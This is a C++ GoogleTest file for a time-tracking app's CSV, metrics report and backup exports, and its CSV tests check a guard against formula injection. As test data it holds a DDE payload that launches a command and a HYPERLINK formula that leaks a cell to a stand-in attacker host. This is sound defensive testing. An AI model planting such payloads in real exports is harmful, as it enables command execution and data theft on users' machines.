/*
 * Tests the CSV export of approved entries for an inclusive day range, the metrics report and the
 * private backup, each returned as a JSON object with "filename" and "content". The CSV tests pin
 * exact bytes: a byte order mark and header, semicolons, every cell quoted with inner quotes
 * doubled, CRLF row ends, a guard on formula-like cells, client cells by id and locale, and times
 * in the settings zone. The report and backup tests pin exact pretty JSON text and check that the
 * report holds no identifying text. They also check that one unreadable stored row fails the whole
 * file. Each fixture owns a TestStore whose clock supplies the export time that names the files.
 */
#include "actions/exports.hpp"

#include <gtest/gtest.h>

#include <cstdio>
#include <fstream>
#include <functional>
#include <string>
#include <vector>

#include "actions/metrics.hpp"
#include "orvik/dispatch.hpp"
#include "orvik/open_core.hpp"
#include "store_fixture.hpp"

namespace orvik {
namespace {

// The UTF-8 byte order mark followed by the header line; every CSV content starts with these
// bytes, which the tests cut off before comparing rows.
constexpr const char* kHeader =
    "\xEF\xBB\xBF"
    "date;client;start;end;hours;description;billable\r\n";

// Builds the payload build_csv_export reads: both days as texts under "from" and "to".
Json range(const char* from, const char* to) {
    return Json{{"from", from}, {"to", to}};
}

class CsvExportTest : public ::testing::Test {
  protected:
    testing::TestStore store;

    // An approved entry of 2025-01-10, 09:00 to 10:30 in Stockholm, for client "c1".
    Entry approved(std::string id, std::string description = "Work") {
        // The span is 08:00Z to 09:30Z, or 5400 seconds, which the hours cell writes as 1.500000.
        Entry entry = testing::pending_entry(std::move(id), "2025-01-10", "2025-01-10T08:00:00Z",
                                             "2025-01-10T09:30:00Z", "Editor", "Some window");
        entry.status = "approved";
        entry.clientId = "c1";
        entry.description = std::move(description);
        return entry;
    }

    // On failure the error is recorded through EXPECT and an empty text is returned, so the
    // caller's comparison fails too instead of reading a missing value.
    std::string csv(const Json& payload) {
        auto file = build_csv_export(store.core(), payload);
        EXPECT_TRUE(file) << file.error().error_code;
        if (!file) return {};
        return (*file)["content"].get<std::string>();
    }

    // Gives the error code, or "no error", so refused payloads can be compared as plain strings.
    std::string error_of(const Json& payload) {
        auto file = build_csv_export(store.core(), payload);
        return file ? "no error" : file.error().error_code;
    }
};

TEST_F(CsvExportTest, WholeFileHasMarkHeaderQuotedCellsAndCrLf) {
    // The quotes in this client name must come out doubled inside the quoted cell.
    store.put({Client{"c1", "Acme \"North\"", "#000000", {"Acme"}, false}});
    store.put({approved("a", "Design")});
    // A pending entry on the same day must not appear in the file.
    Entry pending = approved("b", "never exported");
    pending.status = "pending";
    store.put({pending});
    // This entry ends an hour before it starts, and its hours cell expects 0.000000. Its client id
    // "internal" gives the locale's internal-time label with no client row, and billable false
    // writes "false".
    Entry internal = testing::pending_entry("c", "2025-01-10", "2025-01-10T14:00:00Z",
                                            "2025-01-10T13:00:00Z", "Editor", "Some window");
    internal.status = "approved";
    internal.clientId = "internal";
    internal.billable = false;
    store.put({internal});

    auto file = build_csv_export(store.core(), range("2025-01-10", "2025-01-10"));
    ASSERT_TRUE(file) << file.error().error_code;
    EXPECT_EQ((*file)["filename"], "morvale-2025-01-10-2025-01-10.csv");
    EXPECT_EQ((*file)["content"],
              std::string(kHeader) +
                  "\"2025-01-10\";\"Acme \"\"North\"\"\";\"09:00:00\";\"10:30:00\";\"1.500000\";"
                  "\"Design\";\"true\"\r\n"
                  "\"2025-01-10\";\"Intern tid\";\"15:00:00\";\"14:00:00\";\"0.000000\";\"\";"
                  "\"false\"\r\n");
    // The dumped object begins with the "content" key, so content sorts before filename.
    EXPECT_EQ(file->dump().find("\"content\""), 1u);  // keys in byte order
}

// A cell gets a leading apostrophe before quoting when its first non-white-space character is =,
// +, - or @, or when it starts with a tab, CR or LF. A cell that only holds such characters later,
// or is all spaces or empty, is quoted unchanged.
TEST_F(CsvExportTest, FormulaLikeCellsAreGuardedThenQuoted) {
    struct Case {
        const char* description;
        const char* cell;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x\")", "\"'=HYPERLINK(\"\"http://x\"\")\""},
        {"  +1", "\"'  +1\""},
        {"-5", "\"'-5\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\nabc", "\"'\nabc\""},
        {"\tabc", "\"'\tabc\""},
        {"\rabc", "\"'\rabc\""},
        {"\xC2\xA0=1", "\"'\xC2\xA0=1\""},          // no-break space is white space
        {"\xE3\x80\x80@x", "\"'\xE3\x80\x80@x\""},  // ideographic space too
        {"\xE2\x80\x8B=1", "\"\xE2\x80\x8B=1\""},   // zero-width space is not
        {"a=b", "\"a=b\""},
        {"a\"b", "\"a\"\"b\""},
        {"   ", "\"   \""},
        {"", "\"\""},
        {"line\nbreak", "\"line\nbreak\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.description);
        // start_over empties the store, so each case's entry is the only row, and the tail checks
        // just its description and billable cells.
        store.start_over();
        store.put({approved("a", c.description)});
        const std::string content = csv(range("2025-01-10", "2025-01-10"));
        const std::string tail = std::string(";") + c.cell + ";\"true\"\r\n";
        ASSERT_GE(content.size(), tail.size());
        EXPECT_EQ(content.substr(content.size() - tail.size()), tail);
    }
}

// The id "internal" gives the locale's label even though a client row with that id exists. An
// archived client's name is still written, and an unknown id or no client leaves the cell empty. A
// client name that starts with = is guarded like a description.
TEST_F(CsvExportTest, ClientCellByIdLocaleAndArchive) {
    struct Case {
        std::optional<std::string> client_id;
        const char* locale;
        const char* cell;
    };
    const Case cases[] = {
        {"internal", "sv", "\"Intern tid\""}, {"internal", "en", "\"Internal time\""},
        {"old", "sv", "\"Old client\""},      {"ghost", "sv", "\"\""},
        {std::nullopt, "en", "\"\""},         {"formula", "en", "\"'=cmd|' /C calc'!A0\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.locale);
        store.start_over();
        store.put(
            {Client{"internal", "A client stored as internal", "#000000", {"Internal"}, false}});
        store.put({Client{"old", "Old client", "#000000", {"Old client"}, true}});
        store.put({Client{"formula", "=cmd|' /C calc'!A0", "#000000", {"Formula"}, false}});
        store.core().settings.locale = c.locale;
        Entry entry = approved("a");
        entry.clientId = c.client_id;
        store.put({entry});
        const std::string content = csv(range("2025-01-10", "2025-01-10"));
        EXPECT_EQ(content.substr(std::string(kHeader).size()),
                  std::string("\"2025-01-10\";") + c.cell +
                      ";\"09:00:00\";\"10:30:00\";\"1.500000\";\"Work\";\"true\"\r\n");
    }
}

// Each case sets the settings zone before storing its entry, then reads back that day. In the last
// case the zone is 5:45 ahead, so 08:00:59.999Z shows as 13:45:59 and 08:20:00Z as 14:05:00. The
// hours cell, 0.316667, matches the span of about 1140 seconds, not the 1141 seconds between the
// cut times shown.
TEST_F(CsvExportTest, TimesInSettingsZoneAcrossDaylightSavingAndStoredDayKept) {
    struct Case {
        const char* zone;
        const char* day;
        const char* start;
        const char* end;
        const char* row;
    };
    const Case cases[] = {
        // Spring forward: 01:30 CET to 03:30 CEST is one hour.
        {"Europe/Stockholm", "2025-03-30", "2025-03-30T00:30:00Z", "2025-03-30T01:30:00Z",
         "\"2025-03-30\";\"\";\"01:30:00\";\"03:30:00\";\"1.000000\""},
        // Fall back: 02:30 CEST to 02:30 CET is one hour; the stored day is written as stored.
        {"Europe/Stockholm", "2025-10-25", "2025-10-26T00:30:00Z", "2025-10-26T01:30:00Z",
         "\"2025-10-25\";\"\";\"02:30:00\";\"02:30:00\";\"1.000000\""},
        // Sub-second parts are cut, not rounded; 45 minutes of another zone's offset.
        {"Asia/Kathmandu", "2025-01-10", "2025-01-10T08:00:59.999Z", "2025-01-10T08:20:00Z",
         "\"2025-01-10\";\"\";\"13:45:59\";\"14:05:00\";\"0.316667\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.zone);
        store.start_over();
        store.core().settings.timezone = c.zone;
        Entry entry = testing::pending_entry("a", c.day, c.start, c.end, "Editor", "Some window");
        entry.status = "approved";
        store.put({entry});
        const std::string content = csv(range(c.day, c.day));
        EXPECT_EQ(content.substr(std::string(kHeader).size()),
                  std::string(c.row) + ";\"\";\"true\"\r\n");
    }
}

// All four entries share one start instant, so only each stored day decides whether it falls
// inside the range, both ends included.
TEST_F(CsvExportTest, RangeIsInclusiveAndKeepsLoadOrder) {
    for (const char* day : {"2025-01-09", "2025-01-10", "2025-01-11", "2025-01-12"}) {
        Entry entry = testing::pending_entry(std::string("e-") + day, day, "2025-01-10T08:00:00Z",
                                             "2025-01-10T08:00:00Z", "Editor", "Some window");
        entry.status = "approved";
        store.put({entry});
    }
    // All four start at the same instant, so load order is by id.
    auto file = build_csv_export(store.core(), range("2025-01-10", "2025-01-11"));
    ASSERT_TRUE(file);
    EXPECT_EQ((*file)["filename"], "morvale-2025-01-10-2025-01-11.csv");
    const std::string content = (*file)["content"];
    const auto first = content.find("\"2025-01-10\"");
    const auto second = content.find("\"2025-01-11\"");
    EXPECT_NE(first, std::string::npos);
    EXPECT_LT(first, second);
    // The days just before and just after the range must be absent.
    EXPECT_EQ(content.find("2025-01-09"), std::string::npos);
    EXPECT_EQ(content.find("2025-01-12"), std::string::npos);
}

// Which rows go out is decided on each stored text as read, also for texts that are not laid
// out as the program writes them (another program's, or edited by hand): the status and the
// day count as they read, escapes and white space included, never as they are spelt.
TEST_F(CsvExportTest, RowsAreChosenByStatusAndDayAsReadWhateverTheirSpelling) {
    store.put({Client{"c1", "Acme", "#000000", {}, false}});
    // Replaces the first match only; the EXPECT_NE flags a case whose target is missing, so no
    // case silently stores the unchanged text.
    const auto replaced = [](std::string text, std::string_view from, std::string_view to) {
        const auto at = text.find(from);
        EXPECT_NE(at, std::string::npos) << from;
        if (at != std::string::npos) text.replace(at, from.size(), to);
        return text;
    };
    // Makes one stored text far longer than the others; it must still be picked like a short one.
    const std::string long_description(9000, 'x');
    struct Case {
        std::string id;
        std::string status;
        std::string description;
        // The stored text made from the entry's own.
        std::function<std::string(std::string)> spell;
        bool exported;
    };
    const auto as_written = [](std::string text) { return text; };
    // Cases a to d stay approved on the range's day however their text is spelt. Case e's escape
    // makes its day read as a day outside the range. Case g is pending, and case h only has
    // "approved" as its description. Case i's capitalised status does not count as approved, and
    // case j's escaped status reads as pending.
    const Case cases[] = {
        {"a-plain", "approved", "a-plain", as_written, true},
        {"b-spaced", "approved", "b-spaced", [](std::string t) { return " " + t + " "; }, true},
        {"c-status-escaped", "approved", "c-status-escaped",
         [&](std::string t) {
             return replaced(std::move(t), "\"approved\"", "\"appr\\u006fved\"");
         },
         true},
        {"d-day-escaped", "approved", "d-day-escaped",
         [&](std::string t) {
             return replaced(std::move(t), "\"2025-01-10\"", "\"2025\\u002d01-10\"");
         },
         true},
        {"e-day-escaped-outside", "approved", "e-day-escaped-outside",
         [&](std::string t) {
             return replaced(std::move(t), "\"2025-01-10\"", "\"2025-01-1\\u0031\"");
         },
         false},
        {"f-long", "approved", long_description, as_written, true},
        {"g-pending-spaced", "pending", "g", [](std::string t) { return " " + t; }, false},
        {"h-pending-described-approved", "pending", "approved", as_written, false},
        {"i-capitalised", "Approved", "i", as_written, false},
        {"j-status-escaped-pending", "approved", "j",
         [&](std::string t) { return replaced(std::move(t), "\"approved\"", "\"p\\u0065nding\""); },
         false},
    };
    std::string expected = kHeader;
    for (const Case& c : cases) {
        Entry entry = approved(c.id, c.description);
        entry.status = c.status;
        // The entry's own encoded text is rewritten and then inserted with raw SQL, so no store
        // writer can lay it out again.
        const std::string text = c.spell(*encode_entry(entry));
        // The day column holds the range's day for every case, yet case e is left out, so
        // selection follows the day inside the payload.
        store.exec_sql("INSERT INTO entries(id,day,start,payload) VALUES(?1,?2,?3,?4)",
                       {c.id, "2025-01-10", "2025-01-10T08:00:00+00:00", text});
        if (c.exported)
            expected += "\"2025-01-10\";\"Acme\";\"09:00:00\";\"10:30:00\";\"1.500000\";\"" +
                        c.description + "\";\"true\"\r\n";
    }
    // All rows share one start, so they load by id; the ids a to j are in case order, which is the
    // order the expected text was built in.
    EXPECT_EQ(csv(range("2025-01-10", "2025-01-10")), expected);
}

// The clients are needed only for rows to write: with none to write, an unreadable client row
// still leaves "nothing to export", and with one it fails the export.
TEST_F(CsvExportTest, UnreadableClientFailsOnlyAnExportWithRows) {
    // The client row's payload is not JSON, so any read of the clients fails.
    store.exec_sql("INSERT INTO clients(id,payload) VALUES(?1,?2)", {"c1", "not json"});
    Entry pending = approved("p");
    pending.status = "pending";
    store.put({pending});
    EXPECT_EQ(error_of(range("2025-01-10", "2025-01-10")), "nothing_to_export");
    store.put({approved("a")});
    // With an approved row to write, the clients must be read and the export fails with "storage".
    EXPECT_EQ(error_of(range("2025-01-10", "2025-01-10")), "storage");
    // A range holding no approved row does not read the clients and again finds nothing.
    EXPECT_EQ(error_of(range("2025-01-11", "2025-01-11")), "nothing_to_export");
}

TEST_F(CsvExportTest, RefusesBadRangesAndEmptyPeriods) {
    Entry pending = approved("p");
    pending.status = "pending";
    store.put({pending});
    Entry ignored = approved("i");
    ignored.status = "ignored";
    store.put({ignored});
    Entry other_day = approved("o");
    other_day.day = "2025-01-11";
    store.put({other_day});

    struct Case {
        Json payload;
        const char* code;
    };
    // A missing payload, a missing "to", a number for a day, an impossible or malformed day, or a
    // range that ends before it starts each give invalid_input. A valid range holding only
    // pending, ignored or other-day rows gives nothing_to_export.
    const Case cases[] = {
        {Json::object(), "invalid_input"},
        {Json(nullptr), "invalid_input"},
        {Json{{"from", "2025-01-10"}}, "invalid_input"},
        {Json{{"from", 20250110}, {"to", "2025-01-10"}}, "invalid_input"},
        {range("2025-02-30", "2025-03-01"), "invalid_input"},
        {range("2025-01-10", "2025-1-1x"), "invalid_input"},
        {range("2025-01-11", "2025-01-10"), "invalid_input"},
        {range("2025-01-10", "2025-01-10"), "nothing_to_export"},
    };
    for (const Case& c : cases) EXPECT_EQ(error_of(c.payload), c.code) << c.payload.dump();

    // An unknown zone name gives invalid_input for a range that does hold an approved row, so the
    // zone is checked when rows are written.
    store.core().settings.timezone = "Mars/Olympus_Mons";
    EXPECT_EQ(error_of(range("2025-01-11", "2025-01-11")), "invalid_input");
}

// A real CSV reader sees the guarded formula as plain text and gets quotes and line breaks
// of descriptions back unchanged.
TEST_F(CsvExportTest, PythonCsvReaderRoundTrip) {
    const std::vector<std::string> descriptions = {
        "=HYPERLINK(\"http://attacker.example/?leak=\"&A1,\"Click\")",
        "He said \"yes\"; then left",
        "first line\r\nsecond line\nthird \"quoted\" line",
        "  +SUM(1;2)",
        "Åkerö räksmörgås",
    };
    for (std::size_t i = 0; i < descriptions.size(); ++i) {
        Entry entry = approved("e" + std::to_string(i), descriptions[i]);
        // Shifting both ends by i minutes gives each entry its own start, so rows come out in
        // vector order and each still lasts 1.5 hours.
        entry.start += std::chrono::minutes(i);
        entry.end += std::chrono::minutes(i);
        store.put({entry});
    }
    const std::string content = csv(range("2025-01-10", "2025-01-10"));

    const auto csv_path = store.directory() / "export.csv";
    const auto out_path = store.directory() / "rows.json";
    // Written in binary so the CRLF bytes reach the reader unchanged.
    std::ofstream(csv_path, std::ios::binary) << content;
    // Python's csv module reads the file with semicolons as the delimiter, and utf-8-sig drops the
    // byte order mark. The rows are written out as JSON for comparison. std::system returns
    // nonzero when python3 cannot run or the script fails.
    const std::string command =
        "python3 -c 'import csv,json,sys\n"
        "with open(sys.argv[1], newline=\"\", encoding=\"utf-8-sig\") as f:\n"
        "    rows = list(csv.reader(f, delimiter=\";\"))\n"
        "with open(sys.argv[2], \"w\", encoding=\"utf-8\") as f:\n"
        "    json.dump(rows, f)' '" +
        csv_path.string() + "' '" + out_path.string() + "'";
    ASSERT_EQ(std::system(command.c_str()), 0);
    std::ifstream in(out_path);
    const Json rows = Json::parse(in);

    ASSERT_EQ(rows.size(), descriptions.size() + 1);
    EXPECT_EQ(rows[0],
              Json({"date", "client", "start", "end", "hours", "description", "billable"}));
    // Guarded cells come back with their apostrophe; all others, including CRLF and quotes inside
    // a cell, come back as stored.
    EXPECT_EQ(rows[1][5], "'" + descriptions[0]);
    EXPECT_EQ(rows[2][5], descriptions[1]);
    EXPECT_EQ(rows[3][5], descriptions[2]);
    EXPECT_EQ(rows[4][5], "'" + descriptions[3]);
    EXPECT_EQ(rows[5][5], descriptions[4]);
    for (std::size_t i = 1; i < rows.size(); ++i) {
        // Seven cells in every row shows that no semicolon or line break inside a description
        // split a row.
        EXPECT_EQ(rows[i].size(), 7u);
        EXPECT_EQ(rows[i][4], "1.500000");
    }
}

class ReportTest : public ::testing::Test {
  protected:
    testing::TestStore store;
};

// The exact text has two-space indentation and keys in byte order. It holds an empty days list, a
// null start time and the fixed definitions and excluded texts.
TEST_F(ReportTest, EmptyStoreReportIsExactText) {
    auto file = build_metrics_report(store.core());
    ASSERT_TRUE(file) << file.error().error_code;
    EXPECT_EQ((*file)["filename"], "morvale-orvik-2025-06-18.json");
    EXPECT_EQ((*file)["content"],
              "{\n"
              "  \"days\": [],\n"
              "  \"definitions\": {\n"
              "    \"accuracy\": \"correctSuggestionSeconds / reviewedSuggestionSeconds; "
              "approved suggestions only\",\n"
              "    \"coverage\": \"suggestedSeconds / trackedSeconds, excluding manual and "
              "ignored entries\",\n"
              "    \"reviewSeconds\": \"foreground time while explicit review mode is active\"\n"
              "  },\n"
              "  \"demo\": false,\n"
              "  \"excluded\": \"No client names, window titles, application names, matching "
              "rules, or feedback notes are included.\",\n"
              "  \"generatedAt\": \"2025-06-18T10:00:00Z\",\n"
              "  \"orvikStartedAt\": null,\n"
              "  \"schemaVersion\": 1,\n"
              "  \"timezone\": \"Europe/Stockholm\"\n"
              "}");
}

// Every identifying text and the client id are planted under names starting with "Secret", so one
// search of the content shows that none was written.
TEST_F(ReportTest, HoldsMetricsButNothingThatNamesWorkOrPeople) {
    store.put({Client{"c1", "SecretClientName", "#000000", {"SecretAlias"}, false}});
    Entry entry = testing::pending_entry("secret-entry-id", "2025-06-17", "2025-06-17T08:00:00Z",
                                         "2025-06-17T09:00:00Z", "Editor", "Some window");
    entry.app = "SecretAppName";
    entry.title = "SecretWindowTitle";
    entry.description = "SecretDescription";
    entry.matchEvidence = "SecretEvidence";
    entry.clientId = "c1";
    entry.suggestedClientId = "c1";
    entry.status = "approved";
    store.put({entry});
    ASSERT_TRUE(upsert_feedback(store.db(), Feedback{"2025-06-17", 4, "SecretNote"}));
    ASSERT_TRUE(add_review_time(store.db(), "2025-06-17", 42.25));
    store.core().settings.exactRules = {{"SecretRuleApp", "SecretRuleTitle", "c1"}};
    store.core().settings.excludedApps = {"SecretExcludedApp"};
    // The half second comes back with three fraction digits, as .500Z.
    store.core().settings.orvikStartedAt = testing::at("2025-06-01T07:30:00.5Z");

    auto file = build_metrics_report(store.core());
    ASSERT_TRUE(file);
    const std::string content = (*file)["content"];
    EXPECT_EQ(content.find("Secret"), std::string::npos) << content;
    EXPECT_EQ(content.find("c1"), std::string::npos);

    const Json report = Json::parse(content);
    EXPECT_EQ(report["orvikStartedAt"], "2025-06-01T07:30:00.500Z");
    ASSERT_EQ(report["days"].size(), 1u);
    EXPECT_EQ(report["days"][0]["rating"], 4);
    EXPECT_EQ(report["days"][0]["reviewSeconds"], 42.25);
    // One approved hour whose suggested client matches the chosen one gives 3600 correct seconds,
    // written with a decimal point.
    EXPECT_NE(content.find("\"correctSuggestionSeconds\": 3600.0,"), std::string::npos);
}

TEST_F(ReportTest, FileNamesFollowStockholmTodayWhateverTheStore) {
    // At 22:30Z it is already the next day in Stockholm but still the earlier day in New York;
    // both file names use the Stockholm day. The report still records the settings zone and the
    // demo flag.
    store.clock().set(testing::at("2025-06-18T22:30:00Z"));  // already the 19th in Stockholm
    store.start_over(/*demo=*/true);
    store.core().settings.timezone = "America/New_York";
    auto report = build_metrics_report(store.core());
    auto backup = build_private_backup(store.core());
    ASSERT_TRUE(report);
    ASSERT_TRUE(backup);
    EXPECT_EQ((*report)["filename"], "morvale-orvik-2025-06-19.json");
    EXPECT_EQ((*backup)["filename"], "morvale-private-backup-2025-06-19.json");
    const Json parsed = Json::parse((*report)["content"].get<std::string>());
    EXPECT_EQ(parsed["demo"], true);
    EXPECT_EQ(parsed["timezone"], "America/New_York");
    EXPECT_EQ(Json::parse((*backup)["content"].get<std::string>())["demo"], true);
}

class BackupTest : public ::testing::Test {
  protected:
    testing::TestStore store;
};

// The description's tab is written as a \t escape. The settings are reset to defaults first, so
// the whole settings block is fixed apart from the excluded apps and terms set below.
TEST_F(BackupTest, SmallStoreBackupIsExactText) {
    store.put({Client{"c1", "Acme", "#b9b2d5", {"Acme", "acme.example"}, false}});
    Entry entry = testing::pending_entry("e1", "2025-06-17", "2025-06-17T08:00:00Z",
                                         "2025-06-17T09:00:00Z", "Editor", "Some window");
    entry.clientId = "c1";
    entry.suggestedClientId = "c1";
    entry.matchKind = "alias";
    entry.matchEvidence = "Acme";
    entry.description = "Tab\there";
    entry.status = "approved";
    store.put({entry});
    ASSERT_TRUE(upsert_feedback(store.db(), Feedback{"2025-06-17", 5, "Bra dag"}));
    store.core().settings = default_settings();
    store.core().settings.excludedApps = {"1Password"};
    store.core().settings.excludedTerms = {};

    auto file = build_private_backup(store.core());
    ASSERT_TRUE(file) << file.error().error_code;
    EXPECT_EQ((*file)["filename"], "morvale-private-backup-2025-06-18.json");
    EXPECT_EQ((*file)["content"],
              R"({
  "clients": [
    {
      "aliases": [
        "Acme",
        "acme.example"
      ],
      "archived": false,
      "color": "#b9b2d5",
      "id": "c1",
      "name": "Acme"
    }
  ],
  "demo": false,
  "entries": [
    {
      "activity": "work",
      "app": "Editor",
      "billable": true,
      "clientId": "c1",
      "day": "2025-06-17",
      "description": "Tab\there",
      "edited": false,
      "end": "2025-06-17T09:00:00Z",
      "groupBreak": false,
      "id": "e1",
      "manual": false,
      "matchEvidence": "Acme",
      "matchKind": "alias",
      "start": "2025-06-17T08:00:00Z",
      "status": "approved",
      "suggestedClientId": "c1",
      "title": "Some window"
    }
  ],
  "exportedAt": "2025-06-18T10:00:00Z",
  "feedback": [
    {
      "day": "2025-06-17",
      "note": "Bra dag",
      "rating": 5
    }
  ],
  "metrics": [
    {
      "approvedSeconds": 3600.0,
      "correctSuggestionSeconds": 3600.0,
      "corrections": 0,
      "day": "2025-06-17",
      "entryCount": 1,
      "manualSeconds": 0.0,
      "rating": 5,
      "reviewSeconds": 0.0,
      "reviewedSuggestionSeconds": 3600.0,
      "suggestedSeconds": 3600.0,
      "trackedSeconds": 3600.0,
      "unknownSeconds": 0.0
    }
  ],
  "schemaVersion": 1,
  "settings": {
    "bucketId": null,
    "exactRules": [],
    "excludedApps": [
      "1Password"
    ],
    "excludedTerms": [],
    "importEnabled": false,
    "importWindows": [],
    "lastSyncAt": null,
    "locale": "sv",
    "orvikStartedAt": null,
    "retentionDays": 14,
    "timezone": "Europe/Stockholm"
  }
})");
}

// Whatever the backup holds, its text is exactly the pretty form of its own value: nothing
// written piecewise may differ from what one JSON tree would have written.
TEST_F(BackupTest, TextIsThePrettyFormOfItsValue) {
    store.put({Client{"c1", "Acme", "#b9b2d5", {"Acme"}, true}});
    // Descriptions that look like JSON fragments or hold escapes, non-ASCII text and a control
    // byte must all survive as plain string values.
    const char* descriptions[] = {"", "\n  \"entries\": []", "line\nbreak \\ \"q\"",
                                  "\xC3\xA5\xC3\xA4\xC3\xB6 \xE2\x80\x94 \x01"};
    for (int i = 0; i < 4; ++i) {
        // Each entry lies on its own day, and the instants carry fractions of a second; ignored
        // and approved entries alternate.
        Entry entry = testing::pending_entry(
            "e" + std::to_string(i), "2025-06-1" + std::to_string(i), "2025-06-10T08:00:00.25Z",
            "2025-06-10T09:00:00.000001Z", "Editor", "Some window");
        entry.description = descriptions[i];
        entry.status = i % 2 ? "approved" : "ignored";
        store.put({entry});
    }
    ASSERT_TRUE(upsert_feedback(store.db(), Feedback{"2025-06-11", 1, "{\n  \"x\": []\n}"}));
    store.core().settings.exactRules = {{"App", "Title", "c1"}};

    auto file = build_private_backup(store.core());
    ASSERT_TRUE(file);
    const std::string content = (*file)["content"];
    const Json value = Json::parse(content);
    EXPECT_EQ(content, pretty_text(value));
    ASSERT_EQ(value["entries"].size(), 4u);
    EXPECT_EQ(value["entries"][1]["description"], descriptions[1]);
    // Four metric rows show one per entry day, ignored days included; the feedback day is one of
    // those days, so it adds no row.
    EXPECT_EQ(value["metrics"].size(), 4u);
}

TEST_F(BackupTest, FailingLoaderFailsTheWholeExport) {
    // The client payload "{}" cannot be read as a client, so the backup fails while the report,
    // which reads no clients, still succeeds.
    ASSERT_TRUE(insert_client_payload(store.db(), "bad", "{}"));
    auto backup = build_private_backup(store.core());
    ASSERT_FALSE(backup);
    EXPECT_EQ(backup.error().error_code, "storage");
    auto report = build_metrics_report(store.core());
    EXPECT_TRUE(report);  // the report reads no clients

    // Once an entry exists, the unreadable feedback row fails the report as well.
    store.exec_sql("INSERT INTO feedback(day,payload) VALUES(?1,?2)", {"2025-01-01", "not json"});
    store.put({testing::pending_entry("e", "2025-01-01", "2025-01-01T08:00:00Z",
                                      "2025-01-01T09:00:00Z", "Editor", "Some window")});
    report = build_metrics_report(store.core());
    ASSERT_FALSE(report);
    EXPECT_EQ(report.error().error_code, "storage");
}

// The backup writes its entries as it reads them: an unreadable one after some that were
// written must still fail the whole file, with no text of the others handed back.
TEST_F(BackupTest, UnreadableEntryAmongReadableOnesFailsTheWholeBackup) {
    for (const char* id : {"a", "c"}) {
        store.put({testing::pending_entry(id, "2025-01-01", "2025-01-01T08:00:00Z",
                                          "2025-01-01T09:00:00Z", "Editor", "Some window")});
    }
    // This payload carries only an id. Load order is by id, so b is read after a has been written
    // and before c.
    store.exec_sql("INSERT INTO entries(id,day,start,payload) VALUES(?1,?2,?3,?4)",
                   {"b", "2025-01-01", "2025-01-01T08:00:00+00:00", "{\"id\":\"b\"}"});
    auto backup = build_private_backup(store.core());
    ASSERT_FALSE(backup);
    EXPECT_EQ(backup.error().error_code, "storage");
}

// With no approved entries, the CSV route gives nothing_to_export, which shows the dispatcher
// reached the builder rather than refusing the payload.
TEST(ExportActions, DispatcherRoutesTheThreeExports) {
    testing::TestStore store;
    auto report = dispatch_action(store.core(), "export_report", Json::object());
    auto backup = dispatch_action(store.core(), "export_backup", nullptr);
    auto csv = dispatch_action(store.core(), "export_csv", range("2025-06-18", "2025-06-18"));
    ASSERT_TRUE(report);
    ASSERT_TRUE(backup);
    EXPECT_EQ((*report)["filename"], "morvale-orvik-2025-06-18.json");
    EXPECT_EQ((*backup)["filename"], "morvale-private-backup-2025-06-18.json");
    ASSERT_FALSE(csv);
    EXPECT_EQ(csv.error().error_code, "nothing_to_export");
}

}  // namespace
}  // namespace orvik
